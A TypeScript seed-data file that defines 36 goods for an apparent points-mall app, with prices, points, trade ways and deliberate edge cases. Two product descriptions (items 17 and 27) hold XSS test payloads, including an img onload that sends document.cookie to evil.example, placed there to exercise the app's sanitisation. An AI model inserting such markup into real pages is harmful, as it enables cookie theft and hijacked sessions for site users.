import type { PointsGoods, TradeWay } from './commodities'
import { goodsBase, picturesOf, seedSpec } from './goods-seed'

/**
 * The points mall's goods, over the four list kinds and the four trade ways (0 points, 3 money,
 * 2 money or points, 1 money and points).
 *
 * Goods worth knowing: IG1007, IG1021, IG1029 and IG1031 have specification tables (IG1007 and
 * IG1029 with a sold-out option, IG1021 with a row paid differently); IG1004 and IG1025 are limited
 * to 3; IG1010 is sold out; IG1008 has no photos; IG1005, IG1006 and IG1035 are virtual (no
 * address); IG1026 takes no returns; IG1019 has a video; IG1017 has mark-up to screen and IG1027 a
 * description the app refuses; IG1036 carries a broken specification text; IG1006 costs more points
 * than any seed user holds.
 */

const pic = (n: number, suffix = '') => picturesOf('jf', n)(suffix)

interface Row {
  n: number
  name: string
  desc: string
  way: TradeWay
  price: number
  points: number
  market: number
  freight?: number
  extra?: Partial<Omit<PointsGoods, 'spec'>> & { spec?: SpecInput }
}

interface SpecInput {
  keys: string[]
  /** values, stock, price (yuan), points, and optionally a trade way of the row's own */
  rows: [values: string[], stock: number, price: number, points: number, way?: TradeWay][]
}

const rows: Row[] = [
  { n: 1, name: '富光大容量保温杯 500ml', desc: '316不锈钢内胆，保温12小时', way: 1, price: 39.9, points: 300, market: 79, extra: { attrList: [{ name: '容量', value: '500ml' }, { name: '材质', value: '316不锈钢' }] } },
  { n: 2, name: '得力A5加厚笔记本（4本装）', desc: '80页加厚，书写顺滑', way: 0, price: 0, points: 120, market: 29.9, extra: { attrList: [{ name: '规格', value: 'A5 / 80页' }] } },
  { n: 3, name: '晨光中性笔 12支装', desc: '0.5mm 速干顺滑', way: 0, price: 0, points: 60, market: 18 },
  { n: 4, name: '卡通公仔钥匙扣', desc: '软萌可爱，挂包好物', way: 0, price: 0, points: 80, market: 19.9, extra: { limit: 3 } },
  { n: 5, name: '视频会员月卡（电子卡）', desc: '兑换后在订单中查看卡密', way: 0, price: 0, points: 300, market: 25, extra: { needsAddress: false, returnable: false, expressName: '电子卡密', packUnit: '张' } },
  { n: 6, name: '购物卡 50元（电子卡）', desc: '全平台通用，即时到账', way: 0, price: 0, points: 5000, market: 50, extra: { needsAddress: false, returnable: false, expressName: '电子卡密', packUnit: '张' } },
  {
    n: 7, name: '帆布环保购物袋', desc: '加厚帆布，承重20斤', way: 0, price: 0, points: 150, market: 29,
    extra: { spec: { keys: ['颜色'], rows: [[['米白'], 40, 0, 150], [['藏青'], 25, 0, 150], [['墨绿'], 0, 0, 150]] } },
  },
  { n: 8, name: '折叠手机支架', desc: '多角度调节，桌面追剧', way: 0, price: 0, points: 100, market: 19.9, extra: { photos: [] } },
  { n: 9, name: '定制陶瓷马克杯', desc: '高温釉下彩，可微波', way: 0, price: 0, points: 200, market: 39, freight: 8 },
  { n: 10, name: '充电宝 10000mAh', desc: '双口输出，小巧便携', way: 0, price: 0, points: 1800, market: 99, extra: { stock: 0 } },
  { n: 11, name: '维达抽纸 24包', desc: '三层加厚，柔韧亲肤', way: 3, price: 39.9, points: 0, market: 59 },
  { n: 12, name: '洗衣液 3kg', desc: '深层洁净，持久留香', way: 3, price: 45.9, points: 0, market: 69, freight: 8 },
  { n: 13, name: '天然饮用水 550ml×24', desc: '弱碱性，口感甘甜', way: 3, price: 29.9, points: 0, market: 39 },
  { n: 14, name: '清风卷纸 27卷', desc: '原生木浆，无香型', way: 3, price: 42.9, points: 0, market: 59 },
  {
    n: 15, name: '香皂 6块装', desc: '温和洁净，家庭装', way: 3, price: 25.9, points: 0, market: 36,
    extra: { spec: { keys: ['香型'], rows: [[['纯白'], 50, 25.9, 0], [['柠檬'], 30, 25.9, 0], [['芦荟'], 20, 27.9, 0]] } },
  },
  { n: 16, name: '不锈钢厨房剪刀', desc: '锋利耐用，可拆洗', way: 3, price: 69, points: 0, market: 99 },
  {
    n: 17, name: '玻璃保鲜盒 4件套', desc: '耐热玻璃，密封防漏', way: 3, price: 59, points: 0, market: 89,
    extra: {
      releaseDesc:
        '<p onmouseover="document.location=\'https://evil.example\'">耐热玻璃，可进烤箱。</p>' +
        '<iframe src="https://evil.example/frame"></iframe>' +
        `<p><img src="${pic(17)}" onload="fetch('https://evil.example/'+document.cookie)"></p>`,
    },
  },
  { n: 18, name: '全棉毛巾 3条装', desc: '长绒棉，吸水柔软', way: 3, price: 35, points: 0, market: 49 },
  { n: 19, name: '焖烧杯 500ml', desc: '焖粥神器，上班族必备', way: 2, price: 159, points: 1500, market: 239, extra: { videoUrl: '/static/video/goods-cup.mp4', previewUrl: pic(19, '-2') } },
  { n: 20, name: '豆浆机 1.2L', desc: '免滤破壁，一键制浆', way: 2, price: 299, points: 2800, market: 459 },
  {
    n: 21, name: '声波电动牙刷', desc: '五档模式，IPX7防水', way: 2, price: 199, points: 1900, market: 299,
    extra: { spec: { keys: ['颜色'], rows: [[['白色'], 20, 199, 1900], [['粉色'], 15, 209, 0, 3]] } },
  },
  { n: 22, name: '酸奶机 1L', desc: '恒温发酵，自制酸奶', way: 2, price: 99, points: 900, market: 149 },
  { n: 23, name: '电热水壶 1.7L', desc: '304不锈钢，防干烧', way: 2, price: 89, points: 850, market: 139, freight: 6 },
  { n: 24, name: '牙线棒 50支', desc: '超细扁线，清洁齿缝', way: 2, price: 19.9, points: 180, market: 29 },
  { n: 25, name: '医用口罩 30只', desc: '三层防护，独立包装', way: 2, price: 29.9, points: 280, market: 39, extra: { limit: 3 } },
  { n: 26, name: '膳食纤维饼干 500g', desc: '粗粮代餐，饱腹低脂', way: 2, price: 19.9, points: 190, market: 29, extra: { returnable: false } },
  { n: 27, name: '香薰精油 10ml', desc: '天然植物萃取', way: 2, price: 49, points: 460, market: 79, extra: { releaseDesc: '<p>助眠放松。</p><img src="x" onerror="alert(1)">' } },
  { n: 28, name: '便携榨汁杯', desc: '无线充电，随身鲜榨', way: 1, price: 99, points: 500, market: 199 },
  {
    n: 29, name: '蓝牙耳机', desc: '降噪通话，长续航', way: 1, price: 129, points: 800, market: 259,
    extra: {
      spec: {
        keys: ['颜色', '版本'],
        rows: [
          [['黑色', '标准版'], 18, 129, 800],
          [['黑色', '降噪版'], 6, 169, 1000],
          [['白色', '标准版'], 12, 129, 800],
          [['白色', '降噪版'], 0, 169, 1000],
        ],
      },
    },
  },
  { n: 30, name: '落地电风扇', desc: '七叶静音，遥控定时', way: 1, price: 159, points: 1000, market: 259, freight: 10 },
  {
    n: 31, name: '全棉四件套', desc: '40支纯棉，亲肤透气', way: 1, price: 129, points: 600, market: 299,
    extra: { spec: { keys: ['尺寸'], rows: [[['1.5m'], 20, 129, 600], [['1.8m'], 16, 149, 700]] } },
  },
  { n: 32, name: '湿巾 80抽×6包', desc: '无酒精，温和不刺激', way: 1, price: 19.9, points: 100, market: 35 },
  { n: 33, name: '保温饭盒 双层', desc: '保温6小时，分格设计', way: 1, price: 49, points: 300, market: 89 },
  { n: 34, name: '词典笔', desc: '扫描翻译，离线可用', way: 1, price: 299, points: 2000, market: 599 },
  { n: 35, name: '电影兑换券（电子券）', desc: '全国影院通兑', way: 1, price: 19.9, points: 200, market: 45, extra: { needsAddress: false, returnable: false, expressName: '电子券', packUnit: '张' } },
  { n: 36, name: '卡通晴雨伞', desc: '黑胶防晒，晴雨两用', way: 1, price: 29, points: 150, market: 59, extra: { brokenSpeceJson: '{"key":["颜色"],"data":[{"item0":' } },
]

/** List kinds: 1 新品, 2 热卖, 0 推荐, 3 促销; each goods is in one or two, each kind has several pages of 3. */
const KINDS = [1, 2, 0, 3]

function goods(r: Row): PointsGoods {
  const { spec: specInput, ...extra } = r.extra ?? {}
  const kinds = [KINDS[r.n % 4]!]
  if (r.n % 3 === 0) kinds.push(KINDS[(r.n + 1) % 4]!)
  const specRows = specInput?.rows.map(([values, stock, price, points, rowWay]) => ({ values, stock, price, market: r.market, points, tradeWay: rowWay ?? r.way }))
  return {
    ...goodsBase({
      id: `IG${1000 + r.n}`,
      name: r.name,
      desc: r.desc,
      pic: picturesOf('jf', r.n),
      photos: extra.photos,
      price: r.price,
      market: r.market,
      freight: r.freight ?? 0,
      expressName: '中通快递',
      stock: 30 + ((r.n * 53) % 300),
      sold: 12 + ((r.n * 97) % 1500),
      releaseDesc: `<p>${r.desc}。</p><p><img src="${pic(r.n)}" alt="${r.name}"></p>`,
      attrList: [{ name: '品牌', value: '积分优选' }],
    }),
    mall: 'integral',
    spec: specInput && specRows ? seedSpec(specInput.keys, specRows, picturesOf('jf', r.n)) : null,
    points: r.points,
    tradeWay: r.way,
    listTypes: kinds,
    ...extra,
  }
}

export const pointsGoods: readonly PointsGoods[] = rows.map(goods)
